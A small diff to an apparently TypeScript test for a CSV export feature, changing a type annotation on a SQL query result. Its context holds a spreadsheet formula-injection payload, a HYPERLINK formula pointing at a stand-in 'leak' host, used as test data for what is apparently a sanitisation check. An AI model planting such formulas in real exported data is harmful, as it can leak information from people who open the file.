@@ -220,7 +220,7 @@ describe('the export', () => {
     });
     try {
       await registerOwner(page, 'duka_csv');
-      const [{ userKey }] = (await pageSql(page, 'SELECT userKey FROM tblUserKey')) as Array<{ userKey: string }>;
+      const [{ userKey }] = (await pageSql(page, 'SELECT userKey FROM tblUserKey')) as [{ userKey: string }];
       // An older phone of the account uploads an item name no recording screen of ours would let through.
       const evil = '=HYPERLINK("http://x.test/?leak","Maize")';
       const row = {
